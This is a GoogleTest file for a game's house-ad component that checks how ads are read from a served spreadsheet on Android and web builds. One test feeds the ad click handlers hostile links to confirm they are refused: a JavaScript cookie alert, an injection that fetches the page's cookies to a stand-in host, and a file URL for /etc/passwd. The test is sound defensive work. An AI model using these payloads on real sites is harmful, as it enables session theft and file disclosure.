/*
 * Follows house ads from a served spreadsheet document to what the player sees: `My_Ads` picks a
 * sheet and fills the ad lists in `Global`, and the interstitial and the `Random_Bta` clips take
 * their texts, pictures and links from there. Each test runs once as Android and once as a web
 * page, and many expectations differ between the two. Tests build a document with the helpers,
 * serve it, call `boot` and step time while a frame hook pumps the HTTP service. The looping tests
 * reset class state and restart the host before each case, since the ad lists and flags are
 * static.
 */
#include <gtest/gtest.h>

#include <memory>
#include <nlohmann/json.hpp>

#include "game/ads/EMP_Script.h"
#include "game/core/Global.h"
#include "game/core/random.h"
#include "game/promo/Banner_Script.h"
#include "game/promo/My_Ads.h"
#include "game/promo/Random_Bta.h"
#include "game/register.h"
#include "host/backend/headless/headless.h"
#include "host/io/fake_http.h"
#include "host/log.h"
#include "host/scene/registry.h"
#include "host/services/simulated_ads.h"
#include "png_header.h"
#include "tests/game/promo/web_decoder.h"

namespace lk::test {
namespace {

// Must match what `My_Ads` builds from the base, spreadsheet id and key set in `boot`; a
// difference in any of them would leave the request without its reply.
const char* kDoc = "https://sheets.example/v4/spreadsheets/HOUSE?includeGridData=true&key=KEY";

using Row = std::vector<std::string>;
using Sheet = std::vector<Row>;

// A spreadsheet document: sheet k has the title `titles[k]` and the rows `sheets[k]`.
std::string document(const std::vector<Sheet>& sheets) {
  // The position matters as much as the title: index 4 is "Vesk", which the default application id
  // contains, 5 is "HWN" and 7 is "Random". The tests compare these indexes with
  // `My_Ads::sheet_num`.
  static const char* titles[] = {"None", "M7T", "Orsund", "Q5X", "Vesk", "HWN", "LD", "Random", "extra"};
  nlohmann::json doc = {{"sheets", nlohmann::json::array()}};
  for (size_t k = 0; k < sheets.size(); ++k) {
    nlohmann::json rows = nlohmann::json::array();
    for (const Row& r : sheets[k]) {
      nlohmann::json values = nlohmann::json::array();
      for (const std::string& c : r) values.push_back({{"userEnteredValue", {{"stringValue", c}}}});
      rows.push_back({{"values", values}});
    }
    // The extra braces make `data` an array holding one object with `rowData`; with one pair fewer
    // it would be a plain object.
    doc["sheets"].push_back({{"properties", {{"title", titles[k % 9]}}}, {"data", {{{"rowData", rows}}}}});
  }
  return doc.dump();
}

// Cells go by position: kind, account, game name, icon, picture, link. The number runs through all
// of them, so `ita(1)` gives "Acc1" and "Ita game 1", and a text on screen tells which row it came
// from.
Row ita(int n) {
  const std::string s = std::to_string(n);
  return {"Ita",
          "Acc" + s,
          "Ita game " + s,
          "https://img.example/ita_icon" + s + ".png",
          "https://img.example/ita_pic" + s + ".png",
          "https://games.example/ita" + s};
}
Row bta(int n) {
  const std::string s = std::to_string(n);
  return {"Bta",
          "Acc" + s,
          "Bta game " + s,
          "https://img.example/bta_icon" + s + ".png",
          "https://img.example/bta_pic" + s + ".png",
          "https://games.example/bta" + s};
}

// Eight sheets; sheet 0 carries the switch row, the chooser row and a note row (Android wants
// "Start" somewhere in the document), `rows` go on sheet `on`.
std::string house(const std::string& sw, const std::string& list, const std::string& chooser, int on, Sheet rows,
                  const std::string& note = "Started 2024") {
  // Every sheet gets a filler row first, then sheet 0 gets the control rows. `rows` replaces the
  // whole sheet `on`, so `on` must not be 0 or the switch and chooser rows are lost. The default
  // note contains "Start", which lets even a "Stop" switch past Android's search for that word.
  std::vector<Sheet> sheets(8, Sheet{{"x"}});
  sheets[0] = {{sw, list}, {chooser}, {note}};
  sheets[size_t(on)] = std::move(rows);
  return document(sheets);
}

class HouseAds : public ::testing::TestWithParam<PlatformId> {
 protected:
  HouseAds() : host(GetParam()) {}
  void SetUp() override {
    register_game_classes();
    Registry::instance().reset_class_state();
    clear_log();
    set_log_echo(false);
    // A fixed seed makes the random draws the same on each run.
    seed_game_rng(7);
    http.use_clock(&host.scene().clock());
    host.platform().http_service = &http;
    // Contains "Vesk", so sheet 4 is chosen unless the chooser cell names something else. Tests
    // that need another id change it before `boot`.
    host.platform().app_id = "com.Vesk.lanternmoth";
    host.add_frame_hook([this] { http.pump(); });
    for (int i = 0; i < 30; ++i)
      for (const char* kind : {"ita_icon", "ita_pic", "bta_icon", "bta_pic"})
        http.respond_ok("https://img.example/" + std::string(kind) + std::to_string(i) + ".png", png(32, 32));
  }
  // The network is declared after the host and so destroyed before it; the pointer is cleared
  // first so that the host does not keep the address of a dead object.
  void TearDown() override {
    set_log_echo(true);
    host.platform().ad_network = nullptr;
  }

  // Builds the whole scene before starting the host, so the components find their child nodes and
  // settings in place. `clips` sets how many banner clips there are; ten are needed to see the
  // rule that hides those from index 8 on, and none leaves the bar empty.
  void boot(int clips = 3) {
    SceneNode& root = host.scene().root();
    global = &root.add<Global>();
    global->testing = false;
    root.add_child("Title").add_child("ProgressBar");
    SceneNode& emp_node = root.add_child("EMP");
    emp_node.add<EMP_Script>();
    global->EMP_Script = &emp_node;
    // A network per run: a restarted scene leaves the old listeners behind.
    ads = std::make_unique<SimulatedAdNetwork>();
    ads->attach(host.scene());
    host.platform().ad_network = ads.get();
    SceneNode& my = root.add_child("My_Ads");
    SceneNode& ita = my.add_child("My_Ita");
    for (const char* part : {"Game_Icon", "Game_Image"}) ita.add_child(part).add_sprite();
    for (const char* part : {"Game_Name", "Acc_Name"}) ita.add_child(part).add_text();
    mine = &my.add<My_Ads>();
    mine->sheets_api_base = "https://sheets.example";
    mine->spreadsheet_id = "HOUSE";
    mine->api_key = "KEY";
    SceneNode& bar = root.add_child("clips");
    for (int i = 0; i < clips; ++i) {
      SceneNode& c = bar.add_child("clip" + std::to_string(i));
      c.add_child("Game_Icon").add_sprite();
      // Marks a clip that has not been filled. The interstitial's name starts empty instead, which
      // is why the tests check the two in different ways.
      c.add_child("Game_Name").add_text().text = "Banner";
      c.add_child("Acc_Name").add_text();
      c.add<Random_Bta>();
      // The order of adding gives each clip its index.
      mine->Bta_clip_arr.push_back(&c);
    }
    host.start();
    host.step(3);
  }
  bool android() const { return GetParam() == PlatformId::Android; }
  std::string text(std::string_view path) { return host.node(path).text()->text; }
  // Counts each clip's own flag and ignores whether the parent is active.
  int clips_active() {
    int n = 0;
    for (const auto& c : host.node("clips").children()) n += c->active_self() ? 1 : 0;
    return n;
  }

  HeadlessHost host;
  FakeHttp http;
  std::unique_ptr<SimulatedAdNetwork> ads;
  Global* global = nullptr;
  My_Ads* mine = nullptr;
};

TEST_P(HouseAds, FillsTheInterstitialAndEveryClipFromTheChosenSheet) {
  // "Vesk" in the identifier picks sheet 4; with two "Bta" rows the draw always takes the first.
  http.respond_ok(kDoc, house("Start", "", "", 4, {ita(1), bta(1), {"note", "x"}, bta(2)}));
  boot();
  host.step_seconds(1);
  EXPECT_EQ(My_Ads::sheet_num, 4);
  EXPECT_EQ(My_Ads::sheet_name, "Vesk");
  ASSERT_EQ(Global::my_ita_ad_arr.size(), 1u);
  ASSERT_EQ(Global::my_bta_ad_arr.size(), 2u);
  EXPECT_TRUE(Global::my_ads_approved);
  EXPECT_EQ(text("My_Ads/My_Ita/Game_Name"), "Ita game 1");
  EXPECT_EQ(text("My_Ads/My_Ita/Acc_Name"), "Acc1");
  EXPECT_EQ(host.node("My_Ads/My_Ita/Game_Image").sprite()->picture, "house_ita_image");
  EXPECT_TRUE(Global::my_Ita_ads_loaded);
  // The house ad does not take the place of the ad network: an interstitial is requested there as
  // well.
  EXPECT_GE(ads->load_requests(EMP_Script::kInterstitial), 1);
  // Clips fill one by one, a second apart.
  EXPECT_EQ(text("clips/clip0/Game_Name"), "Bta game 1");
  EXPECT_EQ(text("clips/clip2/Game_Name"), "Banner");
  // One second after `boot` the first clip is filled and the third still reads "Banner"; three
  // more seconds cover the remaining two at one second each.
  host.step_seconds(3);
  for (int i = 0; i < 3; ++i) EXPECT_EQ(text("clips/clip" + std::to_string(i) + "/Game_Name"), "Bta game 1") << i;
  EXPECT_EQ(Random_Bta::current_bta_ads, 3);

  mine->ita_ad_click_fun();
  host.node("clips/clip1").get<Random_Bta>()->clk_link_fun();
  ASSERT_EQ(host.platform().opened_urls.size(), 2u);
  EXPECT_EQ(host.platform().opened_urls[0], "https://games.example/ita1");
  EXPECT_EQ(host.platform().opened_urls[1], "https://games.example/bta1");
  // Following the link also closes the interstitial and hides the progress bar under the title.
  EXPECT_FALSE(host.node("My_Ads/My_Ita").active_self());
  EXPECT_FALSE(host.node("Title/ProgressBar").active_self());
  host.node("clips/clip2").get<Random_Bta>()->close_fun();
  EXPECT_FALSE(host.node("clips/clip2").active_self());
}

// The web build decodes downloaded pictures only through the browser, frames later: the house
// interstitial and every banner clip still fill, each once its pictures have decoded.
TEST_P(HouseAds, WithTheWebBuildsDecoderTheInterstitialAndClipsFill) {
  // Created before `boot` so that the first downloaded pictures already go through it.
  WebDecoder decoder(host);
  http.respond_ok(kDoc, house("Start", "", "", 4, {ita(1), bta(1), {"note", "x"}, bta(2)}));
  boot();
  host.step_seconds(1);
  EXPECT_EQ(text("My_Ads/My_Ita/Game_Name"), "Ita game 1");
  EXPECT_EQ(host.node("My_Ads/My_Ita/Game_Icon").sprite()->picture, "house_ita_icon");
  EXPECT_EQ(host.node("My_Ads/My_Ita/Game_Image").sprite()->picture, "house_ita_image");
  const PictureInfo* image = host.scene().resources().picture("house_ita_image");
  ASSERT_NE(image, nullptr);
  EXPECT_GE(image->texture, 100u) << "the browser's texture";
  EXPECT_TRUE(Global::my_Ita_ads_loaded);
  host.step_seconds(4);
  for (int i = 0; i < 3; ++i) {
    const std::string clip = "clips/clip" + std::to_string(i);
    EXPECT_EQ(text(clip + "/Game_Name"), "Bta game 1") << clip;
    // Each clip has a picture name of its own, ending in its index, so clips that show the same ad
    // do not overwrite each other's icon.
    EXPECT_EQ(host.node(clip + "/Game_Icon").sprite()->picture, "house_bta_icon_" + std::to_string(i)) << clip;
  }
  EXPECT_TRUE(Global::my_Bta_ads_loaded);
  EXPECT_EQ(decoder.pending(), 0u);
  EXPECT_GE(decoder.decoded(), 8);
}

// `rows_on` is at once the sheet that holds the ads, the expected `sheet_num` and the number in
// the ad's name, so reading the wrong sheet shows up in the text. "pick HWN please" selects sheet
// 5 because the title is found inside the cell. In the table the list of identifiers matters only
// on Android: `ShowOnly` approves a listed game and `StopOnly` an unlisted one, while the web page
// approves neither.
TEST_P(HouseAds, ChooserAndSwitchCells) {
  struct Case {
    const char* what;
    std::string sw, list, chooser;
    int rows_on;
    bool android_approved, web_approved;
  } cases[] = {
      {"Random picks sheet 7", "Start", "", "Random", 7, true, true},
      {"chooser names an account", "Start", "", "pick HWN please", 5, true, true},
      {"Stop", "Stop", "", "", 4, false, false},
      {"ShowOnly, listed", "ShowOnly", "a,com.Vesk.lanternmoth,b", "", 4, true, false},
      {"ShowOnly, not listed", "ShowOnly", "a,b", "", 4, false, false},
      {"StopOnly, not listed", "StopOnly", "a,b", "", 4, true, false},
      {"StopOnly, listed", "StopOnly", "com.Vesk.lanternmoth", "", 4, false, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Registry::instance().reset_class_state();
    host.restart();
    http.use_clock(&host.scene().clock());
    http.respond_ok(kDoc, house(c.sw, c.list, c.chooser, c.rows_on, {ita(c.rows_on), bta(c.rows_on)}));
    boot();
    host.step_seconds(1);
    EXPECT_EQ(My_Ads::sheet_num, c.rows_on);
    const bool approved = android() ? c.android_approved : c.web_approved;
    EXPECT_EQ(host.node("My_Ads").active_self(), approved);
    // Checks both directions: the interstitial is filled when approved and must stay unfilled when
    // not.
    EXPECT_EQ(text("My_Ads/My_Ita/Game_Name") == "Ita game " + std::to_string(c.rows_on), approved);
    // The clip task approves whatever the switch said.
    EXPECT_EQ(text("clips/clip0/Game_Name"), "Bta game " + std::to_string(c.rows_on));
    EXPECT_TRUE(Global::my_ads_approved);
  }
}

TEST_P(HouseAds, FailuresShowNothingOfTheirKind) {
  struct Case {
    const char* what;
    std::function<void()> serve;
    // A value of -1 stands for no failure effect on the clips: 10 stay on Android and 8 elsewhere.
    // An explicit 8 means that the failure hides the last two on Android too.
    int clips_left;  // of 10
    bool ita_filled, bta_filled;
  };
  const std::string long_sheet = [] {
    // The 21 filler rows take indexes 0 to 20, so the ads at 21 and 22 lie just past the last row
    // that is read.
    Sheet rows(21, Row{"pad"});
    rows.push_back(ita(9));  // the 22nd row
    rows.push_back(bta(9));
    return house("Start", "", "", 4, rows);
  }();
  // The cases go from no usable reply to a good document with unusable content. A missing kind
  // must not affect the other: with only "Bta" rows the clips still fill. Rows with too few cells
  // count as absent. In "wrong shapes" the array has five entries, so index 4 exists but is a
  // number.
  const Case cases[] = {
      {"network error", [&] { http.respond_status(kDoc, 500, "<html>oops</html>"); }, 8, false, false},
      {"stalled", [&] { http.hang(kDoc); }, 8, false, false},
      {"not JSON", [&] { http.respond_ok(kDoc, "<html>200 but a page</html>"); }, 8, false, false},
      {"no Ita rows", [&] { http.respond_ok(kDoc, house("Start", "", "", 4, {bta(1)})); }, -1, false, true},
      {"no Bta rows", [&] { http.respond_ok(kDoc, house("Start", "", "", 4, {ita(1)})); }, -1, true, false},
      {"rows after the 21st", [&] { http.respond_ok(kDoc, long_sheet); }, -1, false, false},
      {"short rows",
       [&] {
         http.respond_ok(kDoc, house("Start", "", "", 4, {{"Ita", "A"}, {"Bta"}}));
       },
       -1, false, false},
      {"chosen sheet missing",
       [&] {
         http.respond_ok(kDoc, document({{{"Start"}, {}}}));
       },
       -1, false, false},
      {"wrong shapes",
       [&] { http.respond_ok(kDoc, R"({"sheets":[{"data":7},{"data":[{"rowData":{"x":1}}]},3,4,5]})"); }, 8, false,
       false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Registry::instance().reset_class_state();
    host.restart();
    // Drops the picture rules from `SetUp` along with the document's, so they are set again below;
    // otherwise an unfilled ad could be blamed on a missing picture.
    http.clear_rules();
    http.use_clock(&host.scene().clock());
    for (int i = 0; i < 10; ++i)
      for (const char* kind : {"ita_icon", "ita_pic", "bta_icon", "bta_pic"})
        http.respond_ok("https://img.example/" + std::string(kind) + std::to_string(i) + ".png", png(32, 32));
    c.serve();
    boot(10);
    // Long enough for the stalled request to time out.
    host.step_seconds(20);
    // Off Android the clips from index 8 on are hidden at once anyway.
    const int left = c.clips_left >= 0 ? c.clips_left : (android() ? 10 : 8);
    EXPECT_EQ(clips_active(), left);
    EXPECT_EQ(text("My_Ads/My_Ita/Game_Name").empty(), !c.ita_filled);
    EXPECT_EQ(text("clips/clip0/Game_Name") != "Banner", c.bta_filled);
    // The loaded flag may not be set for an interstitial that was never filled; a filled one is
    // not required to have it here.
    EXPECT_FALSE(Global::my_Ita_ads_loaded && !c.ita_filled);
  }
}

// Neither "Go" nor the empty note contains "Start". Both platforms end with 8 of 10 clips, but for
// different reasons: Android stops reading and leaves the ad list empty, while the web page goes
// on, fills it and only hides the later clips as usual.
TEST_P(HouseAds, AndroidWithoutStartAnywhereHidesTheLaterClipsAndStops) {
  http.respond_ok(kDoc, house("Go", "", "", 4, {ita(1), bta(1)}, ""));
  boot(10);
  host.step_seconds(5);
  EXPECT_EQ(clips_active(), 8);
  EXPECT_EQ(My_Ads::hide_ads, android());
  EXPECT_EQ(Global::my_bta_ad_arr.empty(), android());
}

TEST_P(HouseAds, UnmatchedAccountHidesEveryClipAndUnsafeLinksStayShut) {
  host.platform().app_id = "com.other.game";
  // Neither identifier contains an account title, and the chooser cell is empty, so no sheet
  // matches and `sheet_num` stays -1.
  Global::web_package = "plain";
  http.respond_ok(kDoc, house("Start", "", "", 4, {ita(1), bta(1)}));
  boot(4);
  host.step_seconds(3);
  EXPECT_EQ(My_Ads::sheet_num, -1);
  EXPECT_EQ(clips_active(), 0);

  for (const char* link : {"javascript:alert(document.cookie)", "x');fetch('//e/?'+document.cookie);//", "intent://x",
                           "file:///etc/passwd"}) {
    // Set on the component directly, past the spreadsheet, so the refusal has to come from the
    // click methods themselves.
    mine->Ita_Ad_Link = link;
    mine->ita_ad_click_fun();
    mine->Bta_Ad_Link = link;
    mine->bta_ad_click_fun();
  }
  EXPECT_TRUE(host.platform().opened_urls.empty());
}

TEST_P(HouseAds, PlaceholderClipAdvertisesThisGameAndBannerNodeFollowsThePlatform) {
  // The document never arrives, so no ad row can replace the text of the placeholder clip.
  http.hang(kDoc);
  SceneNode& root = host.scene().root();
  root.add_child("inventory").add_child("Android_banner");
  SceneNode& title_banner = root.add_child("title_banner");
  title_banner.add<Banner_Script>();
  SceneNode& c = root.add_child("own");
  // A clip that reads "Game Name" advertises this game, unlike the "Banner" clips that `boot`
  // makes. It is added before `boot` so that it starts with the rest of the scene.
  c.add_child("Game_Name").add_text().text = "Game Name";
  c.add_child("Acc_Name").add_text();
  c.add<Random_Bta>().own_store_page = "https://store.example/lanternmoth";
  boot(0);
  EXPECT_EQ(text("own/Game_Name"), Random_Bta::kOwnTitle);
  EXPECT_EQ(text("own/Acc_Name"), Random_Bta::kOwnPublisher);
  c.get<Random_Bta>()->clk_link_fun();
  ASSERT_EQ(host.platform().opened_urls.size(), 1u);
  EXPECT_EQ(host.platform().opened_urls[0], "https://store.example/lanternmoth");
  EXPECT_EQ(host.node("inventory/Android_banner").active_self(), !android());
  EXPECT_EQ(title_banner.active_self(), !android());
  // On Android the title banner is already hidden, so closing it would show nothing there.
  if (!android()) {
    title_banner.get<Banner_Script>()->close_title_banner();
    EXPECT_FALSE(title_banner.active_self());
  }
}

// The suffix comes from the platform's name; GoogleTest requires it to be unique and made of
// letters, digits and underscores.
INSTANTIATE_TEST_SUITE_P(Platforms, HouseAds, ::testing::Values(PlatformId::Android, PlatformId::WebPage),
                         [](const auto& info) { return std::string(platform_name(info.param)); });

}  // namespace
}  // namespace lk::test
